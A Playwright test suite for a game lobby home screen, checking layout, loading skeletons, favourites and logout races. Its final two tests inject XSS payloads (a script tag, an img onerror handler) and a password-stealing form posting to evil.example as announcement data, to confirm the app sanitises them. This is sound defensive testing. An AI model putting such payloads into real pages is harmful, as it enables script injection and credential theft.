/*
 * Checks the home of the game lobby as a player sees it: its sections and favourite hearts, the
 * loading skeleton, the places kept for the head, the empty state, a logout during a reload, and
 * announcements made of HTML. Each test first shapes the replies through sim, since the home asks
 * for its data as soon as it opens, and only then opens the app or enters as a guest. Results are
 * read from the page and, where it matters what was or was not asked, from the request log.
 * Short-lived states are caught by observers placed inside the page.
 */
import type { Page } from "@playwright/test";
import { indonesian } from "#l10n/testing/all_texts.ts";
import { expect, guestAtHome, openApp, socketPlayer, test } from "./fixtures.ts";

const HOME_SECTIONS = "/gamecenter-api/game/getHomeGameInfo";
const RECENT = "/gamecenter-api/game/page/getRecentGameInfo";
const FAVOURITE = "/gamecenter-api/game/modifyFavoriteGameInfo";
const FORCE_UPDATE = "/usercenter-api/channel/getForcedDownloadInfo";
const HOME_ACTIVITIES = "/assetscenter-api/activity/getUserHomeActivitys";

/**
 * The search stays inside the navigation and takes the exact name, so a button elsewhere or a
 * longer label that contains the word is not tapped.
 */
const tab = (page: Page, name: string) =>
  page.getByRole("navigation").getByRole("button", { name, exact: true });
const sectionOf = (page: Page, type: string) => page.locator(`section[data-category-type="${type}"]`);

test.describe("game home", () => {
  test("a HOT section of 8 games shows 5 squares, RECENT has no Semua, a heart turns red in place", async ({
    page,
    sim,
  }) => {
    await sim.gameLobby({ seededRecent: true });
    await guestAtHome(page);
    const hot = sectionOf(page, "HOT_GAME");
    await expect(hot.getByTestId("game-square")).toHaveCount(5);
    // If the key is missing from the texts, the fallback is a sentence the link does not carry, so
    // the check fails with a readable message.
    await expect(hot.getByTestId("section-all")).toHaveText(indonesian["31018201"] ?? "no such text");
    await expect(sectionOf(page, "RECENT_GAME").getByTestId("game-square")).toHaveCount(2);
    await expect(sectionOf(page, "RECENT_GAME").getByTestId("section-all")).toHaveCount(0);

    const tile = sectionOf(page, "REGULAR_GAME").first().locator('[data-game-id="102"]');
    const heart = tile.getByTestId("favourite-heart");
    await expect(heart).toHaveAttribute("data-favourite", "false");
    // The log's length before the tap is the cut: what lies behind it was sent by the tap or after
    // it, so the load of the home is not counted.
    const before = await sim.apiRequests();
    // Centred, so the home frame's bar does not lie over it.
    await heart.evaluate((node) => node.scrollIntoView({ block: "center" }));
    await heart.click();

    await expect(page.getByTestId("toast")).toHaveText("Koleksi berhasil");
    await expect(heart).toHaveAttribute("data-favourite", "true");
    await expect(heart.locator("img")).toHaveAttribute("src", /red_favorite_icon\.png$/);
    const sent = (await sim.apiRequests()).slice(before.length);
    expect(
      sent.filter((entry) => entry.path === FAVOURITE).map((entry) => JSON.parse(entry.rawBody)),
    ).toEqual([{ favoriteFlag: true, gameId: "102" }]);
    // The heart changed without the sections being asked for again, which is what turning red in
    // place means.
    expect(sent.filter((entry) => entry.path === HOME_SECTIONS)).toHaveLength(0);
  });

  test("while the sections load, the skeleton's shapes are drawn and their shine keeps sweeping", async ({
    page,
    sim,
  }) => {
    // The delay holds the skeleton on screen and has to be set before the app opens. The checks
    // below must be done within these 10 s, because the shapes go once the sections arrive.
    await sim.overrideReply(HOME_SECTIONS, { delayMs: 10_000 });
    await openApp(page);
    const shapes = page.getByTestId("game-view-loading").locator(".shimmer-shape");
    await expect(shapes).toHaveCount(26);
    // The first shape stands for the banner. Its size shows that the shapes are really laid out,
    // as collapsed elements would still satisfy the count above.
    const banner = (await shapes.first().boundingBox())!;
    expect(banner.width).toBeGreaterThan(300);
    expect(banner.height).toBeGreaterThan(100);
    // The computed transform holds the value of the running animation at this moment, so two reads
    // at different times differ only if the sweep moves.
    const shine = () =>
      shapes
        .first()
        .locator(".shimmer-sweep")
        .evaluate((sweep) => getComputedStyle(sweep).transform);
    // A set counts different positions only: a repeated reading leaves its size as it is. It
    // starts with one reading, so reaching 3 takes at least two further places.
    const seen = new Set([await shine()]);
    // The shine moves: read again, it is found in new places.
    await expect
      .poll(async () => seen.add(await shine()).size, { intervals: [50] })
      .toBeGreaterThanOrEqual(3);
  });

  test("at a cold start the games are drawn first; the head comes after in the places it kept", async ({
    page,
    sim,
  }) => {
    // The sections wait for their games' pages, so the banners are known when they are drawn; the
    // activities, asked once the sections are known, answer after they are drawn.
    await sim.overrideReply(RECENT, { delayMs: 300 });
    await sim.overrideReply(HOME_ACTIVITIES, { delayMs: 1_000 });
    type Box = { top: number; height: number };
    // Runs inside the page through evaluate, so it may not use anything from outside its own body.
    // It copies the two numbers into a plain object, which can be sent back and compared field by
    // field.
    const boxOf = (element: Element): Box => {
      const { top, height } = element.getBoundingClientRect();
      return { top, height };
    };
    // An init script runs before the page's own scripts. Installed after openApp, the observer
    // could miss the first section.
    await page.addInitScript(() => {
      const seen = window as unknown as { atFirstSection?: Record<string, { top: number; height: number }> };
      const observer = new MutationObserver(() => {
        const section = document.querySelector('[data-testid="game-section"]');
        // The loose comparison covers both a section that is not there yet and one that has no
        // game in it yet; either way the observer goes on waiting.
        if (section?.querySelector('[data-testid="game-tile"], [data-testid="game-square"]') == null) return;
        // Stops after the first hit, so later changes cannot overwrite the boxes of that first
        // moment.
        observer.disconnect();
        // The frame that paints the first section.
        requestAnimationFrame(() => {
          const boxes: Record<string, { top: number; height: number }> = {};
          // Collects the parts of the head that carry a test id, keyed by that id, at the moment
          // the games appear.
          for (const element of document.querySelectorAll(".game-view-head [data-testid]")) {
            const { top, height } = element.getBoundingClientRect();
            boxes[element.getAttribute("data-testid") ?? ""] = { top, height };
          }
          seen.atFirstSection = boxes;
        });
      });
      // The document itself is watched because it exists when the init script runs, when the body
      // may not.
      observer.observe(document, { childList: true, subtree: true });
    });
    await openApp(page);
    const first = (await (
      await page.waitForFunction(
        () => (window as unknown as { atFirstSection?: Record<string, Box> }).atFirstSection,
      )
    ).jsonValue()) as Record<string, Box>;
    // The sorted keys must be exactly these five places. If a part of the head, such as
    // timed-carousel, were already drawn by then, its id would be a sixth key and fail the test.
    expect(Object.keys(first).sort()).toEqual([
      "activities-place",
      "announcement-place",
      "banner-place",
      "jackpot-place",
      "quick-place",
    ]);
    for (const [drawn, kept] of [
      ["timed-carousel", "banner-place"],
      ["announcement-bar", "announcement-place"],
      ["home-activities", "activities-place"],
      ["jackpot-banner", "jackpot-place"],
    ] as const) {
      const part = page.getByTestId(drawn);
      await expect(part).toBeVisible();
      // The final box must have the very top and height its place had, so nothing below it jumped.
      // The name is put on both sides just so that a failure tells which part moved.
      expect({ drawn, box: await part.evaluate(boxOf) }).toEqual({ drawn, box: first[kept] });
    }
    // The row is reached as the parent of its first category. Only its height is compared, to
    // within 0.05 px.
    const quickRow = page.getByTestId("quick-category").first().locator("xpath=..");
    expect((await quickRow.evaluate(boxOf)).height).toBeCloseTo(first["quick-place"]!.height, 1);
  });

  test("an empty home shows the empty state and never asks for a forced update", async ({ page, sim }) => {
    await sim.gameHome({ empty: true });
    await openApp(page);
    await expect(page.locator(".game-view").getByText("No data available")).toBeVisible();
    // The request for the sections has to be seen first; otherwise the missing forced update could
    // just mean that the home had not started to load.
    await expect
      .poll(async () => (await sim.apiRequests()).some((entry) => entry.path === HOME_SECTIONS))
      .toBe(true);
    await page.waitForLoadState("networkidle");
    expect((await sim.apiRequests()).filter((entry) => entry.path === FORCE_UPDATE)).toHaveLength(0);
  });

  test("a logout during a slow logged-in reload never brings a RECENT section back", async ({
    page,
    sim,
    request,
  }) => {
    // The socket that brings the logout starts once the first sections are drawn, so the slow load is
    // the home tab's reload that follows.
    await sim.gameLobby({ seededRecent: true });
    await guestAtHome(page);
    const guest = await socketPlayer(request);
    // A RECENT section must be there while logged in, or its absence at the end would prove
    // nothing.
    await expect(sectionOf(page, "RECENT_GAME")).toHaveCount(1);
    // Set only now, so the first load was quick and the slowness falls on the reload caused by
    // leaving the home tab and coming back.
    await sim.gameHome({ slowMs: 4000 });
    await tab(page, "Reward").click();
    await expect(page).toHaveURL(/\/activity_view$/);
    const asked = (await sim.apiRequests()).length;
    await tab(page, "Home").click();
    await expect
      .poll(async () => (await sim.apiRequests()).slice(asked).some((entry) => entry.path === RECENT))
      .toBe(true);
    // One answer is being held back at this point, so the logout below lands between the question
    // and its answer.
    await expect.poll(() => sim.gameHomeSlowPending()).toBe(1);
    // From here on, any RECENT section put into the page is noted, however briefly it stays.
    await page.evaluate(() => {
      const seen = window as Window & { recentAdded?: boolean };
      const recent = 'section[data-category-type="RECENT_GAME"]';
      new MutationObserver((records) => {
        for (const record of records) {
          for (const node of record.addedNodes) {
            // The section may be added by itself or inside a larger piece, so both the node and
            // its descendants are tested. Text nodes have no matches method and are left out
            // first.
            if (node instanceof Element && (node.matches(recent) || node.querySelector(recent))) {
              seen.recentAdded = true;
            }
          }
        }
      }).observe(document, { childList: true, subtree: true });
    });

    const emitted = await request.post("/__sim/socket/emit", {
      data: { event: "LOGOUT_MESSAGE_EVENT", token: guest.token },
    });
    // Exactly one socket took the message, so the logout reached the guest's page and no second
    // connection.
    expect(await emitted.json()).toEqual({ ok: true, delivered: 1 });
    await expect(page).toHaveURL(/\/login_view$/);
    // Waits until the held answer has gone out, since only then could it bring the section back.
    // The 10 s leave room for the delay of 4 s.
    await expect.poll(() => sim.gameHomeSlowPending(), { timeout: 10_000 }).toBe(0);

    await page.goBack();
    await expect(page).toHaveURL(/\/gameView$/);
    await expect(sectionOf(page, "HOT_GAME")).toBeVisible();
    await expect(sectionOf(page, "RECENT_GAME")).toHaveCount(0);
    // The flag is written only when a section is found, so undefined means that none was added,
    // not even for a moment.
    expect(
      await page.evaluate(() => (window as Window & { recentAdded?: boolean }).recentAdded),
    ).toBeUndefined();
  });

  test("an announcement opens in full; its script and image handler do not run", async ({ page, sim }) => {
    // The script and the image handler each write their own word to window.ran, so a failure at
    // the end shows which of the two ran.
    await sim.gameHome({
      announcements: [
        {
          id: 31,
          title: "Aturan baru",
          element:
            '<p>Isi pengumuman</p><script>window.ran = "script"</script>' +
            '<img src="/nowhere.png" onerror="window.ran = \'img\'">',
          startTime: "2025-02-01 10:00:00",
        },
      ],
    });
    await guestAtHome(page);
    await page.getByTestId("announcement-bar").getByRole("button", { name: "Aturan baru" }).click();

    const notices = page.getByTestId("notices-announcement");
    await expect(notices.getByText("Aturan baru")).toBeVisible();
    await expect(notices.getByText("2025-02-01 10:00:00")).toBeVisible();
    await expect(notices.getByText("Isi pengumuman")).toBeVisible();
    await expect(notices.locator("script")).toHaveCount(0);
    const picture = notices.getByTestId("notices-body").locator("img");
    // The pattern matches any value, even an empty one, so its negation holds only when the
    // attribute is gone altogether.
    await expect(picture).not.toHaveAttribute("onerror", /.*/);
    // The picture has failed to load by now, so its handler would have run.
    await expect.poll(() => picture.evaluate((node: HTMLImageElement) => node.complete)).toBe(true);
    expect(await page.evaluate(() => (window as Window & { ran?: string }).ran)).toBeUndefined();
    expect(await notices.getByTestId("notices-body").evaluate((node) => node.clientHeight)).toBeGreaterThan(
      0,
    );
  });

  test("a hostile announcement covers nothing, draws no form and sends the player nowhere", async ({
    page,
    sim,
    baseURL,
  }) => {
    // The content combines a fixed full-screen cover, a coloured bold text inside it and a form
    // with a button; the text has to survive while the cover and the form lose their effect.
    await sim.gameHome({
      announcements: [
        {
          id: 32,
          title: "Hadiah besar",
          element:
            '<div style="position:fixed;inset:0;z-index:2147483647;width:100vw;height:100vh;background:#fff">' +
            '<span style="color:#f00;font-weight:bold">Klaim hadiah</span></div>' +
            '<form action="https://evil.example/steal" method="post">Sandi <input type="password" name="pw">' +
            "<button>Kirim</button></form>",
          startTime: "2025-02-02 10:00:00",
        },
      ],
    });
    await guestAtHome(page);
    await page.getByTestId("announcement-bar").getByRole("button", { name: "Hadiah besar" }).click();
    const notices = page.getByTestId("notices-announcement");
    const body = notices.getByTestId("notices-body");
    await expect(body.getByText("Klaim hadiah")).toBeVisible();

    // Gathers requests to addresses outside the app and moves of the main frame to another page.
    // The listeners start after the announcement has opened, so getting here is not counted, and
    // before the tap that might cause a move.
    const leaving: string[] = [];
    page.on("request", (request) => {
      if (!request.url().startsWith(baseURL!)) leaving.push(request.url());
    });
    page.on("framenavigated", (frame) => {
      if (frame === page.mainFrame() && !frame.url().endsWith("/notices_announcement_view"))
        leaving.push(frame.url());
    });

    // The rule text keeps its colour and weight, and lies inside its own area, under the app bar.
    const claim = body.getByText("Klaim hadiah");
    await expect(claim).toHaveCSS("color", "rgb(255, 0, 0)");
    await expect(claim).toHaveCSS("font-weight", "700");
    const bar = notices.locator("header");
    // Asks which element lies on top at three points of the app bar, at three quarters of its
    // height. A bar at the top left, 360 wide and 56 high, is probed at x 20, 180 and 340 with y
    // 42. A cover still lying over it would be returned in its place and give false.
    const hits = await bar.evaluate((header) => {
      const box = header.getBoundingClientRect();
      const at = (x: number, y: number) => header.contains(document.elementFromPoint(x, y));
      const middle = box.top + box.height * 0.75;
      return [at(box.left + 20, middle), at(box.left + box.width / 2, middle), at(box.right - 20, middle)];
    });
    expect(hits).toEqual([true, true, true]);
    await expect(body.locator("form, input, button")).toHaveCount(0);
    await expect(body).not.toContainText("Kirim");

    // A tap in the middle of the screen, where the cover would lie, leads nowhere.
    const viewport = page.viewportSize()!;
    await page.mouse.click(viewport.width / 2, viewport.height / 2);
    // Enter would set off whatever the tap had focused, such as a form field or a button.
    await page.keyboard.press("Enter");
    await expect(page).toHaveURL(/\/notices_announcement_view$/);
    // Gives a request started by the tap or the key time to show up before the list is compared.
    await page.waitForLoadState("networkidle");
    expect(leaving).toEqual([]);
  });
});
